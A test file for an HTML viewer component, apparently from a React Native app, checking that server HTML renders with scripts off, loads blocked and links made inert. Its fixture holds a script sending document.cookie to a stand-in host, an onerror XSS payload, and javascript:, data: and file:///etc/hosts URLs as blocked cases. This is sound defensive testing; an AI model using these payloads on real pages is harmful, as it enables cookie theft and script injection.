/*
 * Checks that server HTML is displayed without its scripts running or its links leading away. The
 * rule for loads is tested alone and then through the phone web view's request callback, while the
 * web form is checked for its frame's sandbox and for the base tag added to the markup.
 */
import { render, screen } from '@testing-library/react-native';

import { VisorHtml } from '@/components/ui/VisorHtml';
import { comLinksInertes, VisorHtml as VisorHtmlWeb } from '@/components/ui/VisorHtml.web';
import { carregamentoPermitido } from '@/components/ui/visorHtmlTipos';

/**
 * Holds a script, an image whose error handler is a script, and a link out. The `.invalid` domain
 * is reserved and never resolves.
 */
const HOSTIL =
  '<!DOCTYPE html><html><head><title>Recibo</title></head><body>' +
  '<h1>Comprovante</h1><script>fetch("https://x.invalid/?c="+document.cookie)</script>' +
  '<img src="x" onerror="alert(1)"><a href="https://x.invalid">sair</a></body></html>';

describe('what the viewer lets load', () => {
  it.each(['about:blank', 'about:srcdoc'])('its own document (%s)', (url) => {
    expect(carregamentoPermitido(url)).toBe(true);
  });

  // The last row shows that the pattern is anchored at its end: starting with `about:blank` is not
  // enough.
  it.each([
    'https://x.invalid/',
    'http://x.invalid/',
    'javascript:alert(1)',
    'data:text/html,<script>alert(1)</script>',
    'file:///etc/hosts',
    'tel:11987654321',
    'about:blank#x',
  ])('never %s', (url) => {
    expect(carregamentoPermitido(url)).toBe(false);
  });
});

describe('phone: a web view with scripts off', () => {
  it('shows the HTML unchanged, with JavaScript, windows and file access off, named for assistive technology', () => {
    render(<VisorHtml html={HOSTIL} rotulo="Comprovante" />);
    const visor = screen.getByLabelText('Comprovante');
    // The whole object is compared, so a `baseUrl` next to the HTML would fail too.
    expect(visor.props.source).toEqual({ html: HOSTIL });
    expect(visor.props).toMatchObject({
      javaScriptEnabled: false,
      javaScriptCanOpenWindowsAutomatically: false,
      setSupportMultipleWindows: false,
      allowFileAccess: false,
      allowFileAccessFromFileURLs: false,
      allowUniversalAccessFromFileURLs: false,
      mixedContentMode: 'never',
    });
  });

  it('refuses every load but its own document, and hands none to the system', () => {
    render(<VisorHtml html={HOSTIL} />);
    // No `rotulo` was given, so the area is found by its default name.
    const visor = screen.getByLabelText('Documento');
    // Addresses outside this list would be opened by the web view through the system.
    expect(visor.props.originWhitelist).toEqual(['*']);
    const pode = (url: string) =>
      visor.props.onShouldStartLoadWithRequest({ url, isTopFrame: true, navigationType: 'click' });
    expect([pode('about:blank'), pode('https://x.invalid'), pode('javascript:alert(1)')]).toEqual([
      true,
      false,
      false,
    ]);
  });
});

describe('web: a frame with an empty sandbox', () => {
  it('shows the HTML in a frame where nothing is allowed, scripts least of all', () => {
    render(<VisorHtmlWeb html={HOSTIL} rotulo="Comprovante" testID="visor" />);
    const quadro = screen.UNSAFE_getByType('iframe' as never);
    expect(quadro.props.sandbox).toBe('');
    expect(quadro.props.title).toBe('Comprovante');
    expect(quadro.props.srcDoc).toBe(comLinksInertes(HOSTIL));
    // The script is still in the markup: nothing is stripped, and keeping it from running is left
    // to the frame.
    expect(quadro.props.srcDoc).toContain('<script>fetch(');
  });

  // The first `base` with a `target` wins in HTML, so the tag goes in ahead of the document's own.
  // In the first row the document's `href` still counts, since the added tag has none. The last
  // row guards against taking `<header>` for `<head>`.
  it.each([
    [
      'after the head tag',
      '<html><head><base href="https://a.invalid/"><title>t</title></head></html>',
      '<html><head><base target="_blank"><base href="https://a.invalid/"><title>t</title></head></html>',
    ],
    [
      'after the doctype, without a head',
      '<!doctype html><p>oi</p>',
      '<!doctype html><base target="_blank"><p>oi</p>',
    ],
    ['first, in a bare fragment', '<p>oi</p>', '<base target="_blank"><p>oi</p>'],
    ['not in a <header>', '<header>t</header>', '<base target="_blank"><header>t</header>'],
  ])('points links at a blocked new window: %s', (_caso, html, esperado) => {
    expect(comLinksInertes(html)).toBe(esperado);
  });
});
